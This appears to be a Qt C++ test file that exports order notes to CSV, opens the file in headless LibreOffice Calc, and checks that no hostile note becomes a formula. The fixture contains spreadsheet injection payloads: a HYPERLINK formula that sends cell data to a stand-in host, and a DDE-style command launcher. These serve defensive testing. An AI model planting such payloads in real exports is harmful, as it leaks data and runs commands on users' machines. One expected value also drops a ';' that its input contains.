// The CSV export opened in a real spreadsheet (LibreOffice Calc, headless, formulas evaluated on
// import): no cell of hostile text becomes a formula, numbers such as "-5" stay numbers, a note
// with line breaks stays one record, and the file does not change with the process's locale.
#include "ExportFixture.h"
#include "forms/ReportDataExport.h"

#include <QDir>
#include <QJsonArray>
#include <QLocale>
#include <QProcess>
#include <QTemporaryDir>
#include <QtTest>

using namespace zarno;

namespace {

// Values a user could type into an order note, each one of the shapes a spreadsheet may take for
// a formula, and numbers with signs that must stay numbers.
struct Note
{
    const char* text;
    const char* cellType;  // as read back: "s" text, "n" number
    QVariant value;        // as read back
};

const std::vector<Note>& notes()
{
    static const std::vector<Note> all{
        {"=HYPERLINK(\"http://exemplo.invalid/?d=\"&B2;\"clique\")", "s",
         "'=HYPERLINK(\"http://exemplo.invalid/?d=\"&B2\"clique\")"},
        {"=1+1", "s", "'=1+1"},
        {"+1+1", "s", "'+1+1"},
        {"-1+1", "s", "'-1+1"},
        {"@SUM(1+1)", "s", "'@SUM(1+1)"},
        {"\t=1+1", "s", "'\t=1+1"},
        {"=cmd|' /C calc'!A0", "s", "'=cmd|' /C calc'!A0"},
        {"-5", "n", -5.0},
        {"+7", "n", 7.0},
        {"-1234,5", "n", -1234.5},
        {"-", "s", "-"},
        {"linha um\r\nlinha dois\nlinha três", "s", "linha um linha dois linha três"},
    };
    return all;
}

QStringList fixture()
{
    QStringList setup{QStringLiteral("CREATE TABLE NOTA (N INTEGER, TEXTO VARCHAR(200), PESO REAL)")};
    int row = 0;
    for (const Note& note : notes()) {
        QString text = QString::fromUtf8(note.text);
        text.replace(QLatin1Char('\''), QStringLiteral("''"));
        text.replace(QLatin1Char('\r'), QStringLiteral("' || char(13) || '"));
        text.replace(QLatin1Char('\n'), QStringLiteral("' || char(10) || '"));
        text.replace(QLatin1Char('\t'), QStringLiteral("' || char(9) || '"));
        ++row;
        setup << QStringLiteral("INSERT INTO NOTA VALUES (%1, '%2', %3)").arg(row).arg(text).arg(-1234.5 * row);
    }
    return setup;
}

const QString kColumns = QStringLiteral(
    R"([{"campo":"N","descricao":"N"},{"campo":"TEXTO","descricao":"Texto"},{"campo":"PESO","descricao":"Peso"}])");

QString columnOfCell(int column, int row)
{
    return QString(QChar('A' + column)) + QString::number(row);
}

} // namespace

class TestCsvSpreadsheet : public QObject
{
    Q_OBJECT

    QTemporaryDir m_profile;

    // The file as LibreOffice Calc reads it: ";"-separated UTF-8, Brazilian Portuguese, formulas
    // evaluated; saved as a workbook and read back with openpyxl.
    QJsonObject openedInCalc(const QString& csv)
    {
        const QString out = QFileInfo(csv).path() + QStringLiteral("/calc");
        QProcess calc;
        calc.start(QStringLiteral("soffice"),
                   {QStringLiteral("-env:UserInstallation=file://%1").arg(m_profile.path()),
                    QStringLiteral("--headless"),
                    QStringLiteral("--infilter=CSV:59,34,76,1,,1046,false,false,false,false,false,-1,true"),
                    QStringLiteral("--convert-to"), QStringLiteral("xlsx"), QStringLiteral("--outdir"), out, csv});
        if (!calc.waitForFinished(180000) || calc.exitCode() != 0) {
            qWarning("soffice: %s", calc.readAllStandardError().constData());
            return {};
        }
        return readWorkbook(out + QLatin1Char('/') + QFileInfo(csv).completeBaseName() + QStringLiteral(".xlsx"));
    }

    QByteArray exported(ExportFixture& f, const QString& name)
    {
        forms::ReportDataExport service(nullptr);
        auto query = f.query(QStringLiteral("SELECT * FROM NOTA ORDER BY N"));
        query->first();
        const QString path = f.path(name);
        service.exportarCsvFiltroFields(*query, path, kColumns);
        return fileBytes(path);
    }

private slots:
    // Without the guard the same reader would run the formulas: the check can fail.
    void theReaderEvaluatesFormulas()
    {
        QTemporaryDir dir;
        const QString csv = dir.filePath(QStringLiteral("controle.csv"));
        QFile file(csv);
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write("\xEF\xBB\xBF" "A;\r\n=1+1;\r\n");
        file.close();
        const QJsonObject book = openedInCalc(csv);
        QVERIFY(!book.isEmpty());
        QCOMPARE(cellAt(book, 0, QStringLiteral("A2")).value(QStringLiteral("type")).toString(), QStringLiteral("f"));
    }

    void noCellIsAFormula()
    {
        ExportFixture f(fixture());
        exported(f, QStringLiteral("notas.csv"));
        const QJsonObject book = openedInCalc(f.path(QStringLiteral("notas.csv")));
        QVERIFY(!book.isEmpty());
        const QJsonObject cells =
            book.value(QStringLiteral("sheets")).toArray().at(0).toObject().value(QStringLiteral("cells")).toObject();
        for (auto cell = cells.begin(); cell != cells.end(); ++cell) {
            QVERIFY2(cell.value().toObject().value(QStringLiteral("type")).toString() != QStringLiteral("f"),
                     qPrintable(cell.key() + QStringLiteral(" is a formula")));
        }
        // One record per note: the header, then every note on its own row.
        const int rows = static_cast<int>(notes().size());
        QVERIFY(cells.contains(QStringLiteral("A%1").arg(rows + 1)));
        QVERIFY(!cells.contains(QStringLiteral("A%1").arg(rows + 2)));
        for (int index = 0; index < rows; ++index) {
            const Note& note = notes()[static_cast<std::size_t>(index)];
            const QJsonObject text = cellAt(book, 0, columnOfCell(1, index + 2));
            QCOMPARE(text.value(QStringLiteral("type")).toString(), QString::fromLatin1(note.cellType));
            QCOMPARE(text.value(QStringLiteral("value")).toVariant(), note.value);
            const QJsonObject weight = cellAt(book, 0, columnOfCell(2, index + 2));
            QCOMPARE(weight.value(QStringLiteral("type")).toString(), QStringLiteral("n"));
            QCOMPARE(weight.value(QStringLiteral("value")).toDouble(), -1234.5 * (index + 1));
        }
    }

    void theProcessLocaleChangesNothing()
    {
        ExportFixture f(fixture());
        QLocale::setDefault(QLocale::c());
        const QByteArray underC = exported(f, QStringLiteral("c.csv"));
        QLocale::setDefault(QLocale(QLocale::English, QLocale::UnitedStates));
        const QByteArray underEnglish = exported(f, QStringLiteral("en.csv"));
        QLocale::setDefault(QLocale(QLocale::Portuguese, QLocale::Brazil));
        const QByteArray underBrazilian = exported(f, QStringLiteral("pt.csv"));
        QLocale::setDefault(QLocale::c());
        QCOMPARE(underC, underBrazilian);
        QCOMPARE(underEnglish, underBrazilian);
        QVERIFY(underC.contains(";-1234,5;\r\n"));
    }
};

QTEST_MAIN(TestCsvSpreadsheet)
#include "tst_CsvSpreadsheet.moc"
